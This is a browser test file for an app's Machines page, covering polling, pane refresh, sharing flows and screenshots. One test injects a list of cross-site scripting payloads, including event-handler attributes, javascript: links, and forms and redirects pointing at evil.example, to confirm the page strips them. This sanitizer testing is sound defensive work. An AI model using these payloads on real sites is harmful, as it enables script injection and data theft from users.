// The Machines page of the Mac app, drawn by the web host's machine list
// through every request layer against the fake platform (and the stand-in
// machine behind the organisation's door), in chromium: the reach script's
// poll while the tab is visible and its pause while hidden, the pane
// script's refresh, heading demotion and failure notes, the sharing part's
// import, its busy flag and its share and stop flows, and screenshots of
// the list (light, dark, narrow).
//
//   node machines_page.test.mjs MACHINES_SERVER
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdirSync } from 'node:fs';
import { join } from 'node:path';
import { HOSTILE } from '../hostile.mjs';
import { failures, record, serverAndBrowser } from '../rig.mjs';

const rig = serverAndBrowser(2, 'node machines_page.test.mjs MACHINES_SERVER');

const MIA = '10000000-0000-4000-8000-000000000001';
const CAL_MAC = '10000000-0000-4000-8000-000000000002';
const BOX = '10000000-0000-4000-8000-000000000003';
const CAL = 'cccccccc-dddd-4eee-8fff-000000000000';
const LIST = '/tessalines/';
const PANE = `/tessalines/${MIA}/`;
const SHARING = `/tessalines/${MIA}/_sharing`;

const artifacts = process.env.TESSALINE_BROWSER_ARTIFACTS;

async function visibility(page, state) {
  await page.evaluate((s) => {
    Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => s });
    Object.defineProperty(document, 'hidden', { configurable: true, get: () => s === 'hidden' });
    document.dispatchEvent(new Event('visibilitychange'));
  }, state);
}

// Counts, inside the page, the fetches the scripts start by address (so a
// test reads the count in step with the page's own timers).
function countFetches() {
  window.__asks = {};
  const original = window.fetch;
  window.fetch = function (input, init) {
    const url = new URL(typeof input === 'string' ? input : input.url, location.href);
    const key = url.pathname + url.search;
    window.__asks[key] = (window.__asks[key] || 0) + 1;
    return original.call(this, input, init);
  };
}

// What went wrong on the page, less the browser's own ask for a site icon
// at the origin's root (outside the mount, not this page's).
function problems(log) {
  const found = failures(log);
  const icon = (url) => new URL(url ?? 'http://x/').pathname === '/favicon.ico';
  return {
    responses: found.responses.filter((r) => !icon(r.url)),
    errors: found.errors,
    console: found.console.filter((m) => !icon(m.url)),
  };
}

async function asks(page, key) {
  return page.evaluate((k) => window.__asks[k] || 0, key);
}

// A page on a paused fake clock; `routes` are installed before it loads.
async function open(target, { viewport, colorScheme, routes = async () => {} } = {}) {
  const context = await rig.browser.newContext({ viewport: viewport ?? { width: 1280, height: 800 }, colorScheme });
  const page = await context.newPage();
  const log = record(page);
  // The clock starts an hour before its pause, so a starved machine cannot pass
  // the pause time before the pause is set (no page runs before it).
  await page.clock.install({ time: new Date('2026-03-01T11:00:01Z') });
  await page.clock.pauseAt(new Date('2026-03-01T12:00:01Z'));
  await page.addInitScript(countFetches);
  await routes(page);
  const answer = await page.goto(`${rig.server.origin}${target}`);
  return { context, page, log, answer };
}

function isPaneFetch(request) {
  return new URL(request.url()).pathname === PANE && request.headers()['x-tessaline-pane'] === '1';
}

test('the list is drawn by the web host with its rows, reach words and pane', async () => {
  const { context, page, log, answer } = await open(LIST);
  assert.equal(answer.status(), 200);
  assert.equal(answer.headers()['vary'], 'Cookie, Authorization, Accept, Sec-Fetch-Dest');
  assert.equal(await page.title(), 'Machines \u00b7 Tessaline');
  assert.equal(await page.locator('.st-row').count(), 4);
  assert.equal(await page.locator('.st-row[aria-current="page"] .st-row-name').textContent(), "Mia's Mac");
  // The row's slot and the pane's.
  assert.deepEqual(await page.locator(`[data-st-reach="${MIA}"]`).allTextContents(), ['Through Morvane', 'Through Morvane']);
  assert.equal(await page.locator(`[data-st-reach="${CAL_MAC}"]`).count(), 0);
  assert.match(await page.locator('.st-row').nth(1).textContent(), /Cal\u2019s private machine|Cal Colleague\u2019s private machine/);
  // The pane's sessions from the machine behind the door, headings demoted.
  await page.waitForSelector('#st-sessions:not([aria-busy])');
  assert.equal(await page.locator('#st-sessions h1, #st-sessions h2').count(), 0);
  assert.ok((await page.locator('#st-sessions h3').count()) >= 1);
  // The sharing part of Mia's own machine.
  await page.waitForSelector('#st-share:not([hidden]) section.st-share');
  assert.deepEqual(problems(log), { responses: [], errors: [], console: [] });
  await context.close();
});

test('the reach script asks every 4 s while visible, pauses while hidden, and writes words and notice', async () => {
  let answerWith = { machines: [{ id: MIA, reach: 'this-mac' }, { id: BOX, reach: 'elsewhere' }], notice: 'A <b>note</b>' };
  const { context, page } = await open(LIST, {
    routes: (p) =>
      p.route(/\/tessalines\/\?reach=1$/, async (route) => {
        assert.equal(route.request().headers()['accept'], 'application/json');
        await route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(answerWith) });
      }),
  });
  const REACH = '/tessalines/?reach=1';
  assert.equal(await asks(page, REACH), 0);
  await page.clock.runFor(3999);
  assert.equal(await asks(page, REACH), 0);
  await page.clock.runFor(1);
  await page.waitForFunction(() => document.querySelector('#st-reach-notice p')?.textContent === 'A <b>note</b>');
  assert.equal(await asks(page, REACH), 1);
  assert.deepEqual(await page.locator(`[data-st-reach="${MIA}"]`).allTextContents(), ['On this computer', 'On this computer']);
  assert.equal(await page.locator(`[data-st-reach="${BOX}"]`).textContent(), 'Through Morvane', 'an unknown word is skipped');
  assert.equal(await page.locator('#st-reach-notice b').count(), 0);

  await visibility(page, 'hidden');
  await page.clock.runFor(20000);
  assert.equal(await asks(page, REACH), 1, 'no ask while hidden');

  answerWith = { machines: [{ id: MIA, reach: 'waiting' }], notice: null };
  await visibility(page, 'visible');
  await page.waitForFunction(() => document.querySelector('#st-reach-notice p') === null);
  assert.equal(await asks(page, REACH), 2, 'one ask when the tab shows again');
  assert.deepEqual(await page.locator(`[data-st-reach="${MIA}"]`).allTextContents(), [
    'Waiting for Morvane',
    'Waiting for Morvane',
  ]);
  await page.clock.runFor(4000);
  assert.equal(await asks(page, REACH), 3);
  await context.close();
});

test('the pane refreshes every 30 s, demotes headings, drops scripts and keeps sessions on failures', async () => {
  let fetched = 0;
  const answers = [
    {
      status: 200,
      body:
        '<template data-tessaline-pane="1"><h1 id="t" class="k">Sessions</h1><h4>Deep</h4>' +
        '<script>window.__ran = 1</script><style>body{display:none}</style><link rel="stylesheet" href="/x.css">' +
        '<span class="overview__num">2</span><span class="overview__num">1</span></template>',
    },
    { status: 401, body: '<!DOCTYPE html><title>Sign in</title><p>Sign in</p>' },
    {
      status: 200,
      body:
        '<template data-tessaline-pane="1"><div data-pane-retry><h1 class="st-line"> Mia\u2019s Mac is slow. </h1>' +
        '<div class="err-body"><p> slow; cause: x </p></div></div></template>',
    },
  ];
  const { context, page } = await open(LIST, {
    routes: (p) =>
      p.route(
        (url) => url.pathname === PANE,
        async (route) => {
          if (!isPaneFetch(route.request())) return route.continue();
          const a = answers[Math.min(fetched, answers.length - 1)];
          fetched += 1;
          await route.fulfill({ status: a.status, contentType: 'text/html', body: a.body });
        },
      ),
  });
  await page.waitForSelector('#st-sessions:not([aria-busy]) h3#t.k');
  assert.equal(fetched, 1);
  assert.equal(await page.locator('#st-sessions h6').textContent(), 'Deep');
  assert.equal(await page.locator('#st-sessions script, #st-sessions style, #st-sessions link').count(), 0);
  assert.equal(await page.evaluate(() => window.__ran), undefined);
  assert.equal(await page.locator('.st-row[aria-current="page"] [data-st-count]').textContent(), ' \u00b7 3 sessions');

  await page.clock.runFor(29999);
  assert.equal(await asks(page, PANE), 1);
  await page.clock.runFor(1);
  await page.waitForSelector('#st-sessions .st-pane-fail');
  assert.equal(fetched, 2);
  assert.equal(
    await page.locator('#st-sessions .st-pane-fail .st-pane-note').textContent(),
    'This machine\u2019s sessions could not be shown just now. Open sessions to see them; this side tries again by itself.',
  );
  assert.equal(
    await page.locator('#st-sessions .st-pane-fail details p').textContent(),
    `pane_unavailable; cause: GET ${PANE} with X-Tessaline-Pane: 1 answered HTTP 401 without a pane (signed out, or the machine page failed); fix: open the machine page, and if it fails too read tessaline-web's log`,
  );
  assert.equal(await page.locator('#st-sessions h3#t').count(), 1, 'the sessions shown stay');

  await page.clock.runFor(30000);
  await page.waitForFunction(() => document.querySelector('#st-sessions .st-pane-fail details p')?.textContent.startsWith('slow'));
  assert.equal(await page.locator('#st-sessions .st-pane-fail').count(), 1);
  assert.equal(
    await page.locator('#st-sessions .st-pane-fail .st-pane-note').textContent(),
    'Mia\u2019s Mac is slow. These are the sessions it showed last; this side tries again by itself.',
  );
  assert.equal(await page.locator('#st-sessions .st-pane-fail details p').textContent(), 'slow; cause: x (HTTP 200)');
  assert.equal(await page.locator('#st-sessions h3#t').count(), 1);

  // Hidden: no refresh.
  assert.equal(await asks(page, PANE), 3);
  await visibility(page, 'hidden');
  await page.clock.runFor(90000);
  assert.equal(await asks(page, PANE), 3);
  await context.close();
});

test('on a phone showing the list the pane is not fetched', async () => {
  let fetched = 0;
  const { context, page } = await open(LIST, {
    viewport: { width: 390, height: 800 },
    routes: (p) =>
      p.route(
        (url) => url.pathname === PANE,
        async (route) => {
          if (isPaneFetch(route.request())) fetched += 1;
          await route.continue();
        },
      ),
  });
  assert.equal(await page.locator('.st-machines').getAttribute('data-st-view'), 'list');
  await page.waitForFunction(() => document.readyState === 'complete');
  await page.clock.runFor(60000);
  assert.equal(fetched, 0);
  assert.equal(await asks(page, PANE), 0);
  assert.ok(await page.locator('.st-mlist').isVisible());
  assert.ok(!(await page.locator('.st-mpane').isVisible()));
  await context.close();
});

test('the sharing part is imported inert, without scripts, styles, links, metas, frames or templates', async () => {
  const section =
    '<!DOCTYPE html><html><body><p>outside</p><section class="st-share"><h3>Sharing</h3>' +
    '<script>window.__shared = 1</script><style>.st-share{display:none}</style><link rel="stylesheet" href="/y.css">' +
    '<meta http-equiv="refresh" content="0"><iframe src="/z"></iframe><template><p>t</p></template>' +
    '<img src="/nothing.png" onerror="window.__img = 1"><p class="kept">kept</p></section></body></html>';
  const { context, page } = await open(LIST, {
    routes: (p) =>
      p.route(
        (url) => url.pathname === SHARING,
        (route) => route.fulfill({ status: 200, contentType: 'text/html', body: section }),
      ),
  });
  await page.waitForSelector('#st-share:not([hidden]) .kept');
  assert.equal(await page.locator('#st-share script, #st-share style, #st-share link, #st-share meta').count(), 0);
  assert.equal(await page.locator('#st-share iframe, #st-share template').count(), 0);
  assert.equal(await page.locator('#st-share').getByText('outside').count(), 0);
  assert.equal(await page.evaluate(() => window.__shared), undefined);
  await context.close();
});

// Markup that would run, load or send something if any of it reached the
// page: the shared hostile list and the ways in that survive a list of
// stripped elements (handlers, addresses, styles, htmx's own attributes).
const HOSTILE_MARKUP = [
  ...HOSTILE,
  '<img src="/nothing.png" onerror="window.__pwned=1">',
  '<a class="kept-link" href="javascript:window.__pwned=1" onclick="window.__pwned=1">go</a>',
  '<a class="far-link" href="http://evil.example/away">away</a>',
  '<form action="http://evil.example/steal" method="post"><button formaction="http://evil.example/x">x</button></form>',
  '<div style="background:url(http://evil.example/c.png)">styled</div>',
  '<button hx-on:click="window.__pwned=1" data-hx-on:click="window.__pwned=1" hx-get="http://evil.example/h" hx-trigger="load">h</button>',
  '<svg onload="window.__pwned=1"><use href="http://evil.example/s.svg#x"></use><foreignObject><img src=x onerror="window.__pwned=1"></foreignObject></svg>',
  '<math><mi xlink:href="javascript:window.__pwned=1">m</mi></math>',
  '<object data="http://evil.example/o"></object><embed src="http://evil.example/e">',
  '<base href="http://evil.example/"><meta http-equiv="refresh" content="0;url=http://evil.example/">',
  '<input type="image" src="http://evil.example/i.png"><select onfocus="window.__pwned=1" autofocus><option>o</option></select>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>',
  '<details open ontoggle="window.__pwned=1"><summary>s</summary></details>',
].join('');

// What of the hostile markup reached a part of the page: elements that
// load or run, handlers, styles, htmx's handlers, and addresses that leave
// this origin or run script.
function leftovers(selector) {
  const out = [];
  const banned = ['script', 'style', 'link', 'meta', 'base', 'iframe', 'img', 'object', 'embed', 'template', 'noscript',
    'math', 'use', 'foreignobject', 'image'];
  for (const el of document.querySelector(selector).querySelectorAll('*')) {
    if (banned.includes(el.localName)) out.push(el.localName);
    for (const a of el.attributes) {
      const n = a.name.toLowerCase();
      if (n.startsWith('on') || n === 'style' || n === 'src' || n === 'formaction' || n.startsWith('hx-on') ||
          n.startsWith('data-hx-') || (n.includes('href') && el.localName !== 'a')) {
        out.push(`${el.localName}[${n}]`);
      }
      if (['href', 'action', 'hx-get'].includes(n)) {
        const url = new URL(a.value, location.href);
        if (url.origin !== location.origin) out.push(`${el.localName}[${n}=${a.value}]`);
      }
    }
  }
  return out;
}

test('the sharing part and the pane keep only what the pages write, whatever the answer holds', async () => {
  const elsewhere = [];
  const section =
    '<!DOCTYPE html><html><body><section class="st-share" onmouseover="window.__pwned=1"><h3 class="kept">Sharing</h3>' +
    HOSTILE_MARKUP + '<p class="kept-tail">tail</p></section></body></html>';
  const pane =
    '<template data-tessaline-pane="1"><h2 class="kept-pane" onclick="window.__pwned=1">Sessions</h2>' + HOSTILE_MARKUP +
    '<span class="overview__num" data-kept="1">4</span></template>';
  const { context, page } = await open(LIST, {
    routes: async (p) => {
      await p.context().route(/evil\.example/, (route) => {
        elsewhere.push(route.request().url());
        return route.abort();
      });
      await p.route(
        (url) => url.pathname === SHARING,
        (route) => route.fulfill({ status: 200, contentType: 'text/html', body: section }),
      );
      await p.route(
        (url) => url.pathname === PANE,
        (route) =>
          isPaneFetch(route.request())
            ? route.fulfill({ status: 200, contentType: 'text/html', body: pane })
            : route.continue(),
      );
    },
  });
  await page.waitForSelector('#st-share:not([hidden]) .kept-tail');
  await page.waitForSelector('#st-sessions:not([aria-busy]) h4.kept-pane');
  assert.deepEqual(await page.evaluate(leftovers, '#st-share'), []);
  assert.deepEqual(await page.evaluate(leftovers, '#st-sessions'), []);
  // What the pages write stays, without what they never write: the pane
  // keeps its link without the script address, the sharing part (which
  // writes no links) loses the element whole; the pane's own data
  // attributes stay.
  assert.equal(await page.locator('#st-sessions .kept-link').textContent(), 'go');
  assert.equal(await page.locator('#st-sessions .kept-link').getAttribute('href'), null);
  assert.equal(await page.locator('#st-share .kept-link').count(), 0);
  assert.equal(await page.locator('#st-sessions .far-link').getAttribute('href'), null);
  assert.equal(await page.locator('#st-sessions [data-kept="1"]').count(), 1);
  assert.equal(await page.locator('.st-row[aria-current="page"] [data-st-count]').textContent(), ' \u00b7 4 sessions');
  assert.equal(await page.locator('#st-share section.st-share').getAttribute('onmouseover'), null);
  assert.equal(await page.evaluate(() => window.__pwned), undefined);
  assert.deepEqual(elsewhere, []);
  await context.close();
});

test('sharing: one post at a time, the busy flag, share and stop against the registry', async () => {
  let posts = 0;
  let held;
  const released = new Promise((resolve) => {
    held = resolve;
  });
  let holdNext = true;
  const { context, page, log } = await open(LIST, {
    routes: (p) =>
      p.route(
        (url) => url.pathname === SHARING,
        async (route) => {
          if (route.request().method() !== 'POST') return route.continue();
          posts += 1;
          assert.equal(route.request().headers()['content-type'], 'application/x-www-form-urlencoded');
          if (holdNext) {
            holdNext = false;
            await released;
          }
          await route.continue();
        },
      ),
  });
  await page.waitForSelector('#st-share:not([hidden]) select[name="member"]');
  await page.selectOption('#st-share select[name="member"]', CAL);
  const share = page.locator('#st-share form.st-share-add button[type="submit"]');
  await share.click();
  await page.waitForFunction(() => document.getElementById('st-share').hasAttribute('data-busy'));
  assert.ok(await share.isDisabled());
  // A second submit while the first is in flight sends nothing.
  await page.evaluate(() => document.querySelector('#st-share form.st-share-add').requestSubmit());
  assert.equal(await asks(page, SHARING), 2, 'the load and one post');
  held();
  await page.waitForFunction(() => document.querySelector('#st-share')?.textContent.includes('can now open this machine'));
  assert.equal(posts, 1);
  assert.ok(!(await page.locator('#st-share').evaluate((el) => el.hasAttribute('data-busy'))));
  assert.equal(
    await page.locator('#st-share').getByText('Cal Colleague can now open this machine and use its sessions.').count(),
    1,
  );
  // Stop sharing with Cal: the page stays, the part is replaced.
  const url = page.url();
  await page.locator('#st-share .st-share-stop').first().click();
  await page.waitForFunction(() => document.querySelector('#st-share')?.textContent.includes('can no longer open'));
  assert.equal(page.url(), url);
  assert.equal(posts, 2);
  assert.deepEqual(problems(log), { responses: [], errors: [], console: [] });
  await context.close();
});

test('sharing answers: 204 hides the part, a sign-in page adds the failure, a 409 section replaces it', async () => {
  let next;
  const { context, page } = await open(LIST, {
    routes: (p) =>
      p.route(
        (url) => url.pathname === SHARING,
        async (route) => {
          if (route.request().method() !== 'POST') return route.continue();
          await route.fulfill(next);
        },
      ),
  });
  await page.waitForSelector('#st-share:not([hidden]) select[name="member"]');
  await page.selectOption('#st-share select[name="member"]', CAL);
  const submit = () => page.evaluate(() => document.querySelector('#st-share form.st-share-add').requestSubmit());

  next = { status: 200, contentType: 'text/html', body: '<!DOCTYPE html><title>Sign in</title><p>Sign in</p>' };
  await submit();
  await page.waitForSelector('#st-share .st-share-fail');
  assert.equal(
    await page.locator('#st-share .st-share-fail-line').textContent(),
    'That change could not be saved. Reload the page and try again.',
  );
  assert.equal(
    await page.locator('#st-share .st-share-fail .err-body p').textContent(),
    `share_answer_unreadable; cause: POST ${SHARING} answered HTTP 200 without the sharing part (signed out, or tessaline-web failed); fix: reload, and if it fails again read tessaline-web's log`,
  );
  assert.ok(!(await page.locator('#st-share form.st-share-add button').isDisabled()));

  next = {
    status: 409,
    contentType: 'text/html',
    body: '<section class="st-share"><div class="st-share-fail" role="alert"><p class="st-share-fail-line">Refused.</p></div></section>',
  };
  await submit();
  await page.waitForFunction(() => document.querySelector('#st-share .st-share-fail-line')?.textContent === 'Refused.');
  assert.equal(await page.locator('#st-share select').count(), 0);

  next = { status: 204 };
  await page.evaluate(() => {
    const form = document.createElement('form');
    form.innerHTML = '<button type="submit">x</button>';
    document.querySelector('#st-share section').appendChild(form);
    form.requestSubmit();
  });
  await page.waitForFunction(() => document.getElementById('st-share').hidden);
  assert.equal(await page.locator('#st-share *').count(), 0);
  await context.close();
});

test('screenshots of the list: light, dark and narrow', async () => {
  if (artifacts) mkdirSync(artifacts, { recursive: true });
  const shots = [
    { name: 'machines-light.png', colorScheme: 'light', viewport: { width: 1280, height: 800 }, target: LIST },
    { name: 'machines-dark.png', colorScheme: 'dark', viewport: { width: 1280, height: 800 }, target: LIST },
    { name: 'machines-narrow.png', colorScheme: 'light', viewport: { width: 390, height: 844 }, target: LIST },
  ];
  for (const shot of shots) {
    const { context, page } = await open(shot.target, { viewport: shot.viewport, colorScheme: shot.colorScheme });
    await page.waitForSelector('.st-row');
    if (shot.viewport.width > 600) {
      await page.waitForSelector('#st-sessions:not([aria-busy])');
      await page.waitForSelector('#st-share:not([hidden]) section.st-share');
    }
    if (artifacts) await page.screenshot({ path: join(artifacts, shot.name), fullPage: true });
    await context.close();
  }
});
